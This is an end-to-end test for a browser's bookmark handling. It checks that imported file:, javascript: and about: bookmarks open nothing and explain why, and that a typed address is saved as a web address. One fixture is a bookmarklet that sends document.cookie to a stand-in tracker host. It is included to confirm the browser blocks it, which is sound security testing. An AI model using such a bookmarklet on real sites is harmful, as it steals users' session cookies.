@@ -1,0 +1,243 @@
+// Bookmarks whose addresses open no page, on the real browser under a
+// window manager (openbox), driven with real clicks and keys. Imported from
+// a file (the user's data, kept as it was): a file:, a javascript: and an
+// about:blank# address. Each, clicked on the bookmark bar, on the Bookmarks
+// page and chosen as a row of the address field, opens nothing, and the
+// window says why; nothing goes off this machine, where a stand-in proxy on
+// 127.0.0.3 writes down every request it gets. An address typed into a
+// bookmark's address box is read once, when it is saved: example.com is
+// kept as https://example.com/ and opens that site, which the stand-in
+// serves from this machine.
+// Usage: node --experimental-websocket --test bookmark_addresses.test.mjs
+// with PARVELLO_EXE and PARVELLO_ARTIFACTS_DIR.
+import { test } from 'node:test';
+import assert from 'node:assert/strict';
+import { readFileSync, writeFileSync } from 'node:fs';
+import { join } from 'node:path';
+import {
+  desktop_suite, PAST_FIRST_RUN, AT_REST, start_html_site, start_https_site, start_refusing_proxy, list_targets, attach, frame_drawn,
+} from './harness.mjs';
+
+const FILE = 'file:///home/anna/Steuererklärung 2026.pdf';
+const BOOKMARKLET = "javascript:(function(){location='https://tracker.test/?u='+document.cookie})()";
+const RECEIPT = 'about:blank#receipt 4711 ann@example.test';
+// Title, address and the scheme the window names for it.
+const UNOPENED = [
+  ['Tax return', FILE, 'file:'],
+  ['Share this page', BOOKMARKLET, 'javascript:'],
+  ['Receipt 4711', RECEIPT, 'about:'],
+];
+const WHY = ' addresses open no page here; only web addresses (http, https) and browser pages open.';
+
+let site, example, proxy, main, g, shop_tab;
+// What reached the stand-in for an address off this machine, and what it served itself.
+const outside = [];
+const served = [];
+
+const suite = desktop_suite({
+  window_manager: true,
+  settings: { ...PAST_FIRST_RUN, show_bookmarks_bar: true },
+  prepare: async ({ root }) => {
+    site = await start_html_site(() => '<!doctype html><title>Shop</title><body style="font:28px sans-serif">Shop');
+    example = await start_https_site('example.com', () => '<!doctype html><title>Example here</title><p>Served on this machine.');
+    proxy = await start_refusing_proxy(outside, { serve: { 'example.com:443': example.port }, served });
+    // The browser's own export document, as a user would import it.
+    const entries = [...UNOPENED.map(([title, url]) => ({ url, title, folder: null, added_at: 1 })),
+      { url: `${site.base}/shop`, title: 'Shop', folder: null, added_at: 1 }];
+    writeFileSync(join(root, 'import.json'), JSON.stringify({ entries }));
+  },
+  env: () => ({ QTWEBENGINE_CHROMIUM_FLAGS: `${proxy.flags} ${example.flags}` }),
+});
+const { until, shot } = suite;
+const { xdotool, geometry, main: main_window } = suite.windows;
+
+async function ok(page, command, args) {
+  const answer = await suite.call(page, command, args);
+  assert.equal(answer.ok, true, `${command}: ${JSON.stringify(answer.value)}`);
+  return answer.value;
+}
+
+// The screen point of the middle of the first element `selector` finds
+// whose text (trimmed) is `text`, or the first at all without a text, once
+// the window's interface is at rest (a notice slides in); scrolled into
+// view with the mouse wheel when it is below.
+async function spot(selector, text = null) {
+  const box = () => main.eval(`(() => {
+    if (!(${AT_REST})) return null;
+    const el = [...document.querySelectorAll(${JSON.stringify(selector)})]
+      .find((e) => ${JSON.stringify(text)} === null || e.textContent.trim() === ${JSON.stringify(text)});
+    if (!el) return null;
+    const r = el.getBoundingClientRect();
+    if (r.width === 0) return null;
+    return { x: r.left + r.width / 2, y: r.top + r.height / 2, ratio: devicePixelRatio,
+             shown: r.top >= 0 && r.bottom <= innerHeight };
+  })()`);
+  const what = `${selector}${text === null ? '' : ` "${text}"`}`;
+  let found = await until(`${what} drawn`, box);
+  if (!found.shown) {
+    found = await until(`${what} scrolled into view`, async () => {
+      const now = await box();
+      if (now?.shown) return now;
+      xdotool('mousemove', Math.round(g.X + g.WIDTH / 2), Math.round(g.Y + g.HEIGHT * 0.75), 'click', '5');
+      return null;
+    });
+  }
+  return { x: Math.round(g.X + found.x * found.ratio), y: Math.round(g.Y + found.y * found.ratio) };
+}
+const click = async (selector, text, keys = null) => {
+  const { x, y } = await spot(selector, text);
+  if (keys) xdotool('mousemove', x, y, 'keydown', keys, 'click', '1', 'keyup', keys);
+  else xdotool('mousemove', x, y, 'click', '1');
+};
+
+const tabs = () => ok(main, 'get_tabs');
+const active = async () => (await tabs()).find((t) => t.active);
+const notice = () => main.eval(`document.querySelector('.not-opened-notice .crash-banner-text')?.textContent ?? null`);
+
+// The window says why, names the scheme, and holds none of the address;
+// with `picture`, a picture of the screen once the notice is at rest.
+async function said_why(scheme, where, picture = null) {
+  const text = await until(`the window says why the ${scheme} bookmark ${where} opened nothing`, async () => {
+    const now = await notice();
+    return now?.includes(scheme) ? now : null;
+  });
+  assert.equal(text, `Not opened: ${scheme}${WHY}`);
+  if (picture) {
+    await until('the notice at rest', () => main.eval(`${AT_REST} || null`));
+    await frame_drawn(main, suite.browser);
+    shot(picture);
+  }
+  // Gone once dismissed, so the next one is seen coming.
+  await click('.not-opened-notice .crash-banner-close');
+  await until('the notice dismissed', async () => ((await notice()) === null ? true : null));
+}
+
+// Nothing changed in the window: one tab, showing what it showed.
+async function unchanged(url) {
+  const list = await tabs();
+  assert.equal(list.length, 1, JSON.stringify(list));
+  assert.equal(list[0].url, url);
+  assert.deepEqual(outside, [], `requests off this machine: ${outside.join('\n')}`);
+}
+
+async function type_in_address_field(text) {
+  xdotool('key', 'ctrl+l');
+  await until('the address field focused', () => main.eval(
+    `document.activeElement?.classList.contains('address-input') || null`));
+  xdotool('type', '--delay', '20', text);
+  await until(`"${text}" in the address field`, () => main.eval(
+    `document.querySelector('.address-input')?.value === ${JSON.stringify(text)} || null`));
+}
+
+suite.before(async () => {
+  main = suite.chrome;
+  assert.equal(await ok(main, 'import_bookmarks_from_file', { path: join(suite.root, 'import.json') }), 4);
+  const window = await until('the main window on the screen', async () => main_window());
+  g = geometry(window);
+  // The one tab shows the shop.
+  shop_tab = (await active()).id;
+  await ok(main, 'navigate_tab', { tabId: shop_tab, url: `${site.base}/shop` });
+  await until('the shop shown', async () => ((await active())?.url === `${site.base}/shop` && !(await active()).loading) || null);
+});
+suite.after(async () => {
+  await site?.close();
+  await example?.close();
+  await proxy?.close();
+});
+
+test('an imported file:, javascript: and about: bookmark opens nothing, from the bar, the Bookmarks page or the address field, and says why', async (t) => {
+  t.after(() => {
+    t.diagnostic(`at the stand-in: ${JSON.stringify(outside)}; served: ${JSON.stringify(served)}`);
+    t.diagnostic(`screenshot: ${shot('e2e-bookmark-addresses-last')}`);
+  });
+  const shop = `${site.base}/shop`;
+
+  // The bookmark bar; the bookmarklet with Ctrl held, as for a new tab.
+  for (const [title, , scheme] of UNOPENED) {
+    await click('.bookmark-bar-item', title, scheme === 'javascript:' ? 'ctrl' : null);
+    await said_why(scheme, 'on the bar', scheme === 'file:' ? 'e2e-bookmark-addresses-bar' : null);
+    await unchanged(shop);
+  }
+
+  // The address field: a bookmark's row, chosen with the keys, put into the
+  // field with Tab and then chosen, and chosen with the pointer.
+  for (const [title, url, scheme] of UNOPENED) {
+    await type_in_address_field(title);
+    const row = await until(`the bookmark row of ${title}`, () => main.eval(`(() => {
+      const rows = [...document.querySelectorAll('.omnibar-row')];
+      const i = rows.findIndex((r) => r.classList.contains('omnibar-row-bookmark'));
+      return i >= 0 ? i : null;
+    })()`));
+    if (scheme === 'about:') {
+      await click('.omnibar-row-bookmark');
+    } else {
+      for (let i = 0; i < row; i++) xdotool('key', 'Down');
+      await until('the bookmark row selected', () => main.eval(
+        `document.querySelector('.omnibar-row-bookmark')?.getAttribute('aria-selected') === 'true' || null`));
+      if (scheme === 'javascript:') {
+        xdotool('key', 'Tab');
+        await until('the row\'s address in the field', () => main.eval(
+          `document.querySelector('.address-input')?.value === ${JSON.stringify(url)} || null`));
+      }
+      xdotool('key', 'Return');
+    }
+    await said_why(scheme, 'as a row of the address field', scheme === 'about:' ? 'e2e-bookmark-addresses-row' : null);
+    await unchanged(shop);
+  }
+
+  // The Bookmarks page, typed into the address field: the tab shows it.
+  await type_in_address_field('parvello//bookmarks');
+  xdotool('key', 'Return');
+  const page = 'parvello//bookmarks';
+  await until('the Bookmarks page', async () => ((await active())?.url === page ? true : null));
+  for (const [title, , scheme] of UNOPENED) {
+    await click('.bm-list .store-row-main .store-row-title', title);
+    await said_why(scheme, 'on the Bookmarks page', scheme === 'javascript:' ? 'e2e-bookmark-addresses-page' : null);
+    await unchanged(page);
+  }
+  assert.deepEqual(served, []);
+
+  // Kept as the user's data: the file still holds every address as imported.
+  const kept = JSON.parse(readFileSync(join(suite.data, 'bookmarks.json'), 'utf8')).items.map((b) => b.url);
+  for (const [, url] of UNOPENED) assert.ok(kept.includes(url), `${url} kept`);
+});
+
+test('an address typed into a bookmark\'s address box is read once, when saved: example.com opens https://example.com/', async (t) => {
+  t.after(() => t.diagnostic(`at the stand-in: ${JSON.stringify(outside)}; served: ${JSON.stringify(served)}`));
+  await until('the Bookmarks page', async () => ((await active())?.url === 'parvello//bookmarks' ? true : null));
+  await click('[aria-label="Edit address of Shop"]');
+  await until('the address box focused', () => main.eval(
+    `document.activeElement?.getAttribute('aria-label') === 'Bookmark address' || null`));
+  xdotool('key', 'ctrl+a');
+  xdotool('type', '--delay', '20', 'example.com');
+  xdotool('key', 'Return');
+  await until('the bookmark kept as a web address', async () => {
+    const items = JSON.parse(readFileSync(join(suite.data, 'bookmarks.json'), 'utf8')).items;
+    return items.find((b) => b.title === 'Shop')?.url === 'https://example.com/' ? true : null;
+  });
+  await until('the row shows it', () => main.eval(
+    `[...document.querySelectorAll('.bm-list .store-row-main')].some((b) => b.title === 'https://example.com/') || null`));
+  await click('.bm-list .store-row-main .store-row-title', 'Shop');
+  const opened = await until('the tab at https://example.com/', async () => {
+    const tab = await active();
+    return tab?.url === 'https://example.com/' && !tab.loading ? tab : null;
+  });
+  assert.equal(opened.id, shop_tab);
+  const target = await until('the page of example.com', async () =>
+    (await list_targets(suite.browser.port)).find((x) => x.type === 'page' && x.url === 'https://example.com/') ?? null);
+  const example_page = await attach(target);
+  assert.equal(await until('its title', () => example_page.eval(`document.title || null`)), 'Example here');
+  await frame_drawn(example_page, suite.browser);
+  example_page.close();
+  shot('e2e-bookmark-addresses-example');
+  // Served from this machine through the stand-in, never searched for.
+  assert.ok(served.includes('CONNECT example.com:443'), JSON.stringify(served));
+  assert.deepEqual(outside, [], `requests off this machine: ${outside.join('\n')}`);
+
+  // The stand-in was there to see a search: words typed into the address
+  // field reach it.
+  await type_in_address_field('typed words');
+  xdotool('key', 'Return');
+  await until('the typed search at the stand-in', async () =>
+    outside.some((r) => r.startsWith('CONNECT www.google.com:')) || null);
+});
